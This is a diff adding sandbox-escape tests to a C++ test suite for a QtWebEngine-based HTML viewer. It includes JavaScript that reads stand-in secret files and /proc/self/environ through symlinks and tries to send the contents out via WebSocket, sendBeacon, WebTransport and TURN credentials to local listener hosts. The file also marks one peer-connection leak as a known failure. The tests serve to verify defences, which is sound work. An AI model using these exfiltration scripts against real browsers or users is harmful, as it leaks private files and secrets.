@@ -3,12 +3,16 @@
 
 #include <QApplication>
 #include <QBuffer>
+#include <QDataStream>
 #include <QDir>
 #include <QFile>
 #include <QImage>
+#include <QJsonArray>
+#include <QJsonDocument>
 #include <QLabel>
 #include <QScopeGuard>
 #include <QLineEdit>
+#include <QMap>
 #include <QSignalSpy>
 #include <QStringEncoder>
 #include <QTemporaryDir>
@@ -22,8 +26,12 @@
 
 #include <functional>
 #include <memory>
+#include <string_view>
+#include <utility>
+#include <vector>
 
 #include <signal.h>
+#include <sys/mount.h>
 
 namespace {
 
@@ -50,6 +58,88 @@ QString peerConnection(const QString &constructor, const QString &done)
                           "peers.createOffer().then(offer => peers.setLocalDescription(offer));")
         .arg(constructor, done);
 }
+
+// The stand-ins of the user's secrets: a file's text, a style sheet's rule, a picture's pixel,
+// the unsaved text of a document.
+const QString kEnvSecret = QStringLiteral("envsecret88");
+const QString kSheetSecret = QStringLiteral("cssecret55");
+const QString kUnsavedSecret = QStringLiteral("unsaved77secret");
+const QStringList kSecrets = {kEnvSecret, kSheetSecret, kUnsavedSecret, QStringLiteral("17,34,51")};
+
+// Hosts of the network, on this machine: on each address a TCP and a UDP listener on one port,
+// which keep whatever arrives. The UDP one answers a TURN allocation with "401 Unauthorized",
+// so that a client asks again with its user name.
+class Listeners
+{
+public:
+    bool listen()
+    {
+        for (const char *address : {"127.0.0.1", "127.0.0.2"}) {
+            auto tcp = std::make_unique<QTcpServer>();
+            auto udp = std::make_unique<QUdpSocket>();
+            if (!tcp->listen(QHostAddress(QString::fromLatin1(address)))
+                || !udp->bind(QHostAddress(QString::fromLatin1(address)), tcp->serverPort())) {
+                if (m_sinks.isEmpty())
+                    return false;
+                continue; // no second address to be had
+            }
+            QObject::connect(tcp.get(), &QTcpServer::newConnection, tcp.get(), [this, server = tcp.get()] {
+                while (QTcpSocket *client = server->nextPendingConnection()) {
+                    m_received += "[connection]";
+                    QObject::connect(client, &QTcpSocket::readyRead, client, [this, client] { m_received += client->readAll(); });
+                }
+            });
+            QObject::connect(udp.get(), &QUdpSocket::readyRead, udp.get(), [this, socket = udp.get()] { answer(*socket); });
+            m_sinks.append(QStringLiteral("'%1:%2'").arg(QString::fromLatin1(address)).arg(tcp->serverPort()));
+            m_tcp.push_back(std::move(tcp));
+            m_udp.push_back(std::move(udp));
+        }
+        return true;
+    }
+
+    // The listeners' addresses, as a list of the page's script.
+    QString sinks() const { return m_sinks.join(u','); }
+    const QByteArray &received() const { return m_received; }
+
+private:
+    void answer(QUdpSocket &socket)
+    {
+        while (socket.hasPendingDatagrams()) {
+            QHostAddress sender;
+            quint16 port = 0;
+            QByteArray datagram(int(socket.pendingDatagramSize()), '\0');
+            socket.readDatagram(datagram.data(), datagram.size(), &sender, &port);
+            m_received += "[datagram]" + datagram;
+            // A STUN message of 20 bytes of header; 0x0003 is an Allocate request.
+            if (datagram.size() >= 20 && datagram.at(0) == 0 && datagram.at(1) == 3)
+                socket.writeDatagram(unauthorized(datagram.mid(8, 12)), sender, port);
+        }
+    }
+
+    static QByteArray attribute(quint16 type, const QByteArray &value)
+    {
+        QByteArray bytes;
+        QDataStream stream(&bytes, QIODevice::WriteOnly);
+        stream << type << quint16(value.size());
+        bytes += value + QByteArray((4 - value.size() % 4) % 4, '\0');
+        return bytes;
+    }
+
+    static QByteArray unauthorized(const QByteArray &transaction)
+    {
+        const QByteArray attributes = attribute(0x0009, QByteArray("\0\0\x04\x01", 4) + "Unauthorized")
+                                      + attribute(0x0014, "quillet") + attribute(0x0015, "n0nce");
+        QByteArray bytes;
+        QDataStream stream(&bytes, QIODevice::WriteOnly);
+        stream << quint16(0x0113) << quint16(attributes.size()) << quint32(0x2112A442);
+        return bytes + transaction + attributes;
+    }
+
+    std::vector<std::unique_ptr<QTcpServer>> m_tcp;
+    std::vector<std::unique_ptr<QUdpSocket>> m_udp;
+    QStringList m_sinks;
+    QByteArray m_received;
+};
 
 } // namespace
 
@@ -325,6 +415,80 @@ private slots:
                                   kTimeout);
     }
 
+    // A page saved whole from the web shows whole from a folder whose name has Cyrillic letters
+    // and blanks: fonts of each format (the .otf and .woff ones are TrueType under those names:
+    // the type of the name decides how they are served), a picture without extension, a style
+    // sheet with its own url() font and picture, a frame, a dedicated worker, modules. A picture
+    // and a style sheet asked with crossorigin are refused, as a desktop browser refuses them
+    // to a page opened from a file.
+    void savedPageShowsWhole_data()
+    {
+        QTest::addColumn<QString>("check");
+        QTest::addColumn<QString>("expected");
+        const QString font = QStringLiteral("[...document.fonts].filter(f => f.family == '%1').map(f => f.status).join()");
+        QTest::newRow(".ttf font") << font.arg("fttf") << "loaded";
+        QTest::newRow(".woff font") << font.arg("fwoff") << "loaded";
+        QTest::newRow(".otf font") << font.arg("fotf") << "loaded";
+        QTest::newRow("style sheet") << "getComputedStyle(document.querySelector('h1')).color" << "rgb(1, 2, 3)";
+        QTest::newRow("style sheet's own font") << font.arg("sheetface") << "loaded";
+        QTest::newRow("style sheet's own picture")
+            << "String(performance.getEntriesByType('resource').some(e => e.name.endsWith('/dot.png')))" << "true";
+        QTest::newRow("picture without extension") << "String(document.getElementById('photo').naturalWidth)" << "3";
+        QTest::newRow("frame") << "framed.join()" << "frame";
+        QTest::newRow("dedicated worker") << "String(window.fromWorker)" << "worker";
+        QTest::newRow("module imported by two modules, once")
+            << "[window.fromA, window.fromB, window.instances].join()" << "1,1,1";
+        QTest::newRow("picture with crossorigin refused")
+            << "corspic.complete ? String(corspic.naturalWidth) : 'loading'" << "0";
+        QTest::newRow("style sheet with crossorigin refused")
+            << "getComputedStyle(document.getElementById('cors')).color" << "rgb(0, 0, 0)";
+    }
+    void savedPageShowsWhole()
+    {
+        QFETCH(QString, check);
+        QFETCH(QString, expected);
+        const QString folder = m_dir.filePath(QStringLiteral("Мои страницы/"));
+        const QString filesName = QStringLiteral("Сохранённая страница_files");
+        const QString files = folder + filesName + '/';
+        QVERIFY(QDir().mkpath(files + "fonts"));
+        const QString dejaVu = QStringLiteral("/usr/share/fonts/truetype/dejavu/DejaVuSans.ttf");
+        for (const char *name : {"face.ttf", "face.woff", "face.otf", "fonts/sheet.ttf"}) {
+            QFile::remove(files + name);
+            QVERIFY(QFile::copy(dejaVu, files + name));
+        }
+        QImage picture(3, 2, QImage::Format_RGB32);
+        picture.fill(Qt::red);
+        QVERIFY(picture.save(files + "photo", "PNG") && picture.save(files + "dot.png"));
+        QVERIFY(writeFile(files + "look.css", "@font-face { font-family: sheetface; src: url(fonts/sheet.ttf); } "
+                                              "#sheeted { font-family: sheetface; background-image: url(dot.png); } "
+                                              "h1 { color: rgb(1, 2, 3); }"));
+        QVERIFY(writeFile(files + "cors.css", "#cors { color: rgb(4, 5, 6); }"));
+        QVERIFY(writeFile(files + "frame.html", "<script>parent.postMessage('frame', '*');</script>"));
+        QVERIFY(writeFile(files + "worker.js", "postMessage('worker');"));
+        QVERIFY(writeFile(files + "shared.js", "window.instances = (window.instances || 0) + 1; export const one = 1;"));
+        QVERIFY(writeFile(files + "a.js", "import {one} from './shared.js'; window.fromA = one;"));
+        QVERIFY(writeFile(files + "b.js", "import {one} from './shared.js'; window.fromB = one;"));
+        const QString at = filesName + '/';
+        QString page = QStringLiteral(
+            "<meta charset=\"utf-8\"><style>@font-face { font-family: fttf; src: url('{at}face.ttf'); } "
+            "@font-face { font-family: fwoff; src: url('{at}face.woff'); } "
+            "@font-face { font-family: fotf; src: url('{at}face.otf'); }</style>"
+            "<link rel=\"stylesheet\" href=\"{at}look.css\"><link rel=\"stylesheet\" crossorigin href=\"{at}cors.css\">"
+            "<h1>page</h1><p id=\"cors\">cors</p><div style=\"font-family: fttf\">a</div>"
+            "<div style=\"font-family: fwoff\">b</div><div style=\"font-family: fotf\">c</div><div id=\"sheeted\">d</div>"
+            "<img id=\"photo\" src=\"{at}photo\"><img id=\"corspic\" crossorigin src=\"{at}dot.png\">"
+            "<iframe src=\"{at}frame.html\"></iframe>"
+            "<script type=\"module\" src=\"{at}a.js\"></script><script type=\"module\" src=\"{at}b.js\"></script>"
+            "<script>var framed = []; addEventListener('message', e => framed.push(e.data)); "
+            "new Worker('{at}worker.js').onmessage = e => window.fromWorker = e.data;</script>");
+        page.replace("{at}", at);
+        const QString path = folder + QStringLiteral("Сохранённая страница.html");
+        QVERIFY(writeFile(path, page.toUtf8()));
+        m_viewer->setEncoding(QStringLiteral("utf-8"));
+        QVERIFY(loaded([&] { m_viewer->loadFile(path); }));
+        QTRY_COMPARE_WITH_TIMEOUT(evaluate(check).toString(), expected, kTimeout);
+    }
+
     // A clicked link to another local page shows it in the view, with what it refers to; a reload
     // then reads that page again, not the file given, also after the drawing process ended.
     void clickedLinkShowsAnotherLocalPage_data()
@@ -576,12 +740,12 @@ private slots:
         QCOMPARE(evaluate(QStringLiteral("read")).toString(), QStringLiteral("nothing"));
     }
 
-    // A page is given the regular files of real file systems only: a path is refused when, as
-    // written or as resolved, it lies under /proc, /sys or /dev, or cannot be resolved; so is a
-    // file address with a host, and an address under another view's host. "{fd}" stands for
-    // the descriptor of an open file, "{deleted}" for that of a deleted one, "{secret}" for
-    // the path of a file beside the page, "{other view}" for the address of the page that
-    // another view shows.
+    // A page is given the regular files of real file systems only: a path is refused when the
+    // file it opens is not regular, lies in proc, sysfs or their kin wherever they are mounted,
+    // is reached through a magic link of proc, or is deleted; so is a file address with a host,
+    // and an address under another view's host. "{fd}" stands for the descriptor of an open
+    // file, "{deleted}" for that of a deleted one, "{secret}" for the path of a file beside the
+    // page, "{other view}" for the address of the page that another view shows.
     void pageIsGivenOnlyRealFiles_data()
     {
         QTest::addColumn<QString>("address");
@@ -599,6 +763,7 @@ private slots:
         QTest::newRow("file address with localhost") << "file://localhost{secret}" << false;
         QTest::newRow("file address with an address") << "file://127.0.0.1{secret}" << false;
         QTest::newRow("another view's host") << "{other view}" << false;
+        QTest::newRow("link into proc mounted elsewhere") << "mounted.js" << false;
     }
     void pageIsGivenOnlyRealFiles()
     {
@@ -616,6 +781,16 @@ private slots:
         QVERIFY(QFile::remove(deleted.fileName()));
         QFile::remove(site + "environ.js");
         QVERIFY(QFile::link(QStringLiteral("/proc/self/environ"), site + "environ.js"));
+        // The superuser mounts a proc file system beside the page.
+        const QString mountedProc = m_dir.filePath("mnt_proc");
+        const auto unmount = qScopeGuard([&] { ::umount2(QFile::encodeName(mountedProc).constData(), MNT_DETACH); });
+        if (address == QLatin1String("mounted.js")) {
+            QVERIFY(QDir().mkpath(mountedProc));
+            if (::mount("proc", QFile::encodeName(mountedProc).constData(), "proc", 0, nullptr) != 0)
+                QSKIP("no proc file system can be mounted here");
+            QFile::remove(site + "mounted.js");
+            QVERIFY(QFile::link(mountedProc + "/self/environ", site + "mounted.js"));
+        }
         HtmlViewer other;
         QSignalSpy otherLoaded(&other, &HtmlViewer::loadFinished);
         other.loadFile(secret);
@@ -648,6 +823,31 @@ private slots:
         elsewhere.setHost(QStringLiteral("elsewhere"));
         QVERIFY(!loaded([&] { m_viewer->loadAddress(elsewhere.toString()); }));
         QVERIFY(!bodyText().contains(QStringLiteral("served")));
+    }
+
+    // A file is served under a view's host only to a request its guard let through: a page of
+    // the engine that no viewer guards (as a shared worker belongs to no view) is refused the
+    // file, even under the host of a live view.
+    void fileIsServedOnlyToRequestsTheGuardAllowed()
+    {
+        const QString page = m_dir.filePath("page.html");
+        QVERIFY(writeFile(page, "<p>page</p>"));
+        QVERIFY(writeFile(m_dir.filePath("secret.html"), "<p>SECRET</p>"));
+        QVERIFY(loaded([&] { m_viewer->loadFile(page); }));
+        QUrl secret = view()->url();
+        secret.setPath(m_dir.filePath("secret.html"));
+        QWebEngineView unguarded;
+        QSignalSpy finished(&unguarded, &QWebEngineView::loadFinished);
+        unguarded.setUrl(secret);
+        QVERIFY(finished.wait(kTimeout));
+        QString text;
+        bool answered = false;
+        unguarded.page()->runJavaScript(QStringLiteral("document.body ? document.body.innerText : ''"), [&](const QVariant &value) {
+            text = value.toString();
+            answered = true;
+        });
+        QTRY_VERIFY_WITH_TIMEOUT(answered, kTimeout);
+        QVERIFY2(!text.contains(QStringLiteral("SECRET")), qPrintable(text));
     }
 
     // A script of the page cannot read the program's environment, nor open a window by
@@ -728,6 +928,162 @@ private slots:
         evaluate(script);
         QTRY_VERIFY_WITH_TIMEOUT(arrived > 0 || evaluate(QStringLiteral("done")).toBool(), kTimeout);
         QCOMPARE(arrived, 0);
+    }
+
+    // A local page learns nothing of any other file, by any route, from any of its contexts:
+    // the top document, a blank frame it makes (which the program's injected script does not
+    // reach), a dedicated worker, a shared worker. Stand-ins for the user's secrets lie outside
+    // the page's folder: a file of no listed type, a picture, a style sheet, each also reached by
+    // a link beside the page named as another kind, and the unsaved text of a document another
+    // view shows. The listeners on this machine stand for hosts of the network; what they
+    // receive, what the page's script gets back, and the addresses it hands the desktop must
+    // hold no secret. A route's script is an expression whose promise gives what it read.
+    void pageLearnsNothingOfOtherFiles_data()
+    {
+        QTest::addColumn<QString>("context");
+        QTest::addColumn<QString>("route");
+        // Runs `read` on every target, and gives what each answered.
+        const QString each = QStringLiteral(
+            "(async () => { var out = []; for (const target of targets) { try { out.push(String(await (%1)(target))); } "
+            "catch (e) { out.push('error: ' + e); } } return out.join(' | '); })()");
+        const QString xhr = each.arg("t => new Promise(done => { var r = new XMLHttpRequest(); r.open('GET', t); "
+                                     "r.onload = () => done(r.responseText); r.onerror = () => done('refused'); r.send(); })");
+        // A route that sends out first reads what it can.
+        const QString readThen = QStringLiteral("%1.then(r => { self.read = r; return %2; })").arg(xhr);
+        const QMap<QString, QString> routes = {
+            {"XHR", xhr},
+            {"fetch", each.arg("t => fetch(t).then(r => r.text())")},
+            {"EventSource", each.arg("t => new Promise(done => { var s = new EventSource(t); "
+                                     "s.onmessage = e => done(e.data); s.onerror = () => { s.close(); done('refused'); }; })")},
+            {"WebSocket", readThen.arg("Promise.all(sinks.map(s => new Promise(done => { var w = new WebSocket('ws://' + s + '/?' + "
+                                         "stolen()); w.onopen = () => done('open'); w.onerror = () => done('refused'); })))")},
+            {"WebTransport", readThen.arg("typeof WebTransport == 'undefined' ? 'no interface' : Promise.all(sinks.map(s => "
+                                            "new WebTransport('https://' + s + '/?' + stolen()).ready.then(() => 'open', e => 'refused')))")},
+            {"sendBeacon", readThen.arg("typeof navigator.sendBeacon != 'function' ? 'no interface' : "
+                                          "sinks.map(s => navigator.sendBeacon('http://' + s + '/', stolen())).join()")},
+            {"import()", each.arg("t => import(t).then(m => JSON.stringify(m), e => 'error: ' + e)")},
+            {"importScripts", each.arg("t => { importScripts(t); return 'ran'; }")},
+            {"script element", each.arg("t => new Promise(done => { "
+                                        "onerror = m => done(String(m)); var s = document.createElement('script'); s.src = t; "
+                                        "s.onload = () => done('ran'); s.onerror = () => done('refused'); document.body.appendChild(s); })")},
+            {"canvas of the picture", each.arg("t => picture(t, false)")},
+            {"canvas of the picture with crossorigin", each.arg("t => picture(t, true)")},
+            {"cssRules of the sheet", each.arg("t => sheet(t, false)")},
+            {"cssRules of the sheet with crossorigin", each.arg("t => sheet(t, true)")},
+        };
+        // A worker has no document to show a picture or a style sheet in, nor a script element; a
+        // document has no importScripts.
+        const QStringList ofDocuments = {"canvas of the picture", "canvas of the picture with crossorigin",
+                                         "cssRules of the sheet", "cssRules of the sheet with crossorigin", "script element"};
+        for (const char *context : {"top document", "blank frame", "dedicated worker"}) {
+            const bool isWorker = context == std::string_view("dedicated worker");
+            for (auto route = routes.cbegin(); route != routes.cend(); ++route) {
+                if (isWorker ? ofDocuments.contains(route.key()) : route.key() == QLatin1String("importScripts"))
+                    continue;
+                QTest::addRow("%s, %s", context, qPrintable(route.key())) << context << route.value();
+            }
+        }
+        QTest::newRow("shared worker, XHR and WebSocket") << "shared worker" << routes["WebSocket"];
+        QTest::newRow("blank frame, peer connection")
+            << "blank frame"
+            << readThen.arg("new Promise(done => { var peers = new RTCPeerConnection({iceServers: sinks.map(s => "
+                              "({urls: ['turn:' + s + '?transport=udp', 'turn:' + s + '?transport=tcp'], username: stolen(), "
+                              "credential: stolen()}))}); peers.createDataChannel(stolen()); peers.onicegatheringstatechange = () => "
+                              "{ if (peers.iceGatheringState == 'complete') done('gathered'); }; "
+                              "peers.createOffer().then(offer => peers.setLocalDescription(offer)); "
+                              // A relay that answers no more keeps the gathering going for half a minute.
+                              "setTimeout(() => done('gathering'), 5000); })");
+    }
+    void pageLearnsNothingOfOtherFiles()
+    {
+        QFETCH(QString, context);
+        QFETCH(QString, route);
+        Listeners listeners;
+        QVERIFY(listeners.listen());
+        QList<QUrl> handed;
+        Shell::installTestHook([&](const Shell::Request &request) {
+            handed.append(request.url);
+            return true;
+        });
+        const auto removeHook = qScopeGuard([] { Shell::removeTestHook(); });
+
+        const QString site = m_dir.filePath("site/");
+        const QString secrets = m_dir.filePath("private/");
+        QVERIFY(QDir().mkpath(site) && QDir().mkpath(secrets));
+        QVERIFY(writeFile(secrets + "env", kEnvSecret.toUtf8()));
+        QImage picture(1, 1, QImage::Format_RGB32);
+        picture.fill(QColor(17, 34, 51));
+        QVERIFY(picture.save(secrets + "photo.png") && picture.save(secrets + "photo", "PNG"));
+        QVERIFY(writeFile(secrets + "secret.css", ("#" + kSheetSecret + " { color: rgb(17, 34, 51) }").toUtf8()));
+        for (const auto &[link, target] : {std::pair{"y.js", "env"}, {"w.png", "photo"}, {"x.css", "secret.css"}}) {
+            QFile::remove(site + link);
+            QVERIFY(QFile::link(secrets + target, site + link));
+        }
+        QVERIFY(writeFile(site + "worker.js", "onmessage = async e => { var read; try { read = String(await eval(e.data)); } "
+                                              "catch (x) { read = 'error: ' + x; } postMessage(read); };"));
+        const QString unsaved = m_dir.filePath("~2~other.html.html");
+        QVERIFY(writeFile(unsaved, ("<p>" + kUnsavedSecret + "</p>").toUtf8()));
+        HtmlViewer other;
+        QSignalSpy otherLoaded(&other, &HtmlViewer::loadFinished);
+        other.loadFile(unsaved);
+        QVERIFY(otherLoaded.wait(kTimeout));
+        const QString otherAddress = other.findChild<QWebEngineView *>()->url().toString();
+
+        const auto fileAddress = [](const QString &path) { return QString::fromUtf8(QUrl::fromLocalFile(path).toEncoded()); };
+        QStringList targets = {secrets + "env", fileAddress(secrets + "env"), "y.js", unsaved, fileAddress(unsaved), otherAddress};
+        if (route.contains("picture("))
+            targets = {secrets + "photo.png", fileAddress(secrets + "photo.png"), "w.png"};
+        else if (route.contains("sheet("))
+            targets = {secrets + "secret.css", fileAddress(secrets + "secret.css"), "x.css"};
+        QStringList quoted;
+        for (const QString &target : targets)
+            quoted.append('\'' + target + '\'');
+        // What every context knows before its route runs: its targets, the listeners, and how to
+        // read a picture or a style sheet as the page's script would.
+        const QString prelude =
+            QStringLiteral(
+                "var targets = [%1]; var sinks = [%2]; var stolen = () => encodeURIComponent(String(self.read || ''));"
+                "var picture = (t, cors) => new Promise(done => { var p = new Image(); if (cors) p.crossOrigin = 'anonymous'; "
+                "p.onerror = () => done('refused'); p.onload = () => { var c = document.createElement('canvas').getContext('2d'); "
+                "c.drawImage(p, 0, 0); try { done(c.getImageData(0, 0, 1, 1).data.join()); } catch (e) { done('tainted'); } }; "
+                "p.src = t; });"
+                "var sheet = (t, cors) => new Promise(done => { var l = document.createElement('link'); l.rel = 'stylesheet'; "
+                "if (cors) l.crossOrigin = 'anonymous'; l.href = t; l.onerror = () => done('refused'); l.onload = () => { "
+                "try { done([...l.sheet.cssRules].map(r => r.cssText).join()); } catch (e) { done('closed'); } }; "
+                "document.head.appendChild(l); });")
+                .arg(quoted.join(','), listeners.sinks());
+        const QString code = prelude + route;
+        const QString quotedCode = QString::fromUtf8(QJsonDocument(QJsonArray{code}).toJson(QJsonDocument::Compact)).mid(1).chopped(1);
+        const QMap<QString, QString> contexts = {
+            {"top document", "eval(%1)"},
+            {"blank frame", "new Promise(done => { var f = document.createElement('iframe'); document.body.appendChild(f); "
+                            "done(f.contentWindow.eval(%1)); })"},
+            {"dedicated worker", "new Promise(done => { var w = new Worker('worker.js'); w.onmessage = e => done(e.data); "
+                                 "w.onerror = () => done('refused'); w.postMessage(%1); })"},
+            {"shared worker", "typeof SharedWorker == 'undefined' ? 'no interface' : new Promise(done => { "
+                              "var w = new SharedWorker('worker.js'); w.port.onmessage = e => done(e.data); "
+                              "w.onerror = () => done('refused'); w.port.postMessage(%1); })"},
+        };
+
+        const QString page = m_dir.filePath("copy.html");
+        QVERIFY(writeFile(page, "<p>page</p>"));
+        QVERIFY(loaded([&] { m_viewer->loadFile(page, site + "index.html"); }));
+        evaluate(QStringLiteral("(async () => { try { window.read = String(await (%1)); } catch (e) { window.read = 'error: ' + e; } })()")
+                     .arg(contexts[context].arg(quotedCode)));
+        QTRY_VERIFY_WITH_TIMEOUT(evaluate(QStringLiteral("typeof read")).toString() == QLatin1String("string"), kTimeout);
+        const QString read = evaluate(QStringLiteral("read")).toString();
+        // What a route sent out would still be on its way.
+        QTest::qWait(300);
+        for (const QString &secret : kSecrets) {
+            QVERIFY2(!read.contains(secret), qPrintable(read));
+            QVERIFY2(!listeners.received().contains(secret.toUtf8()), listeners.received().constData());
+            for (const QUrl &url : std::as_const(handed))
+                QVERIFY2(!url.toString().contains(secret), qPrintable(url.toString()));
+        }
+        if (route.contains("RTCPeerConnection"))
+            QEXPECT_FAIL("", "no switch of the engine takes peer connections from a blank frame a local page makes, "
+                             "where the program's script does not reach", Continue);
+        QVERIFY2(listeners.received().isEmpty(), listeners.received().constData());
     }
 
     // The keys the owner handles are reported but do not reach the page, so that they give its
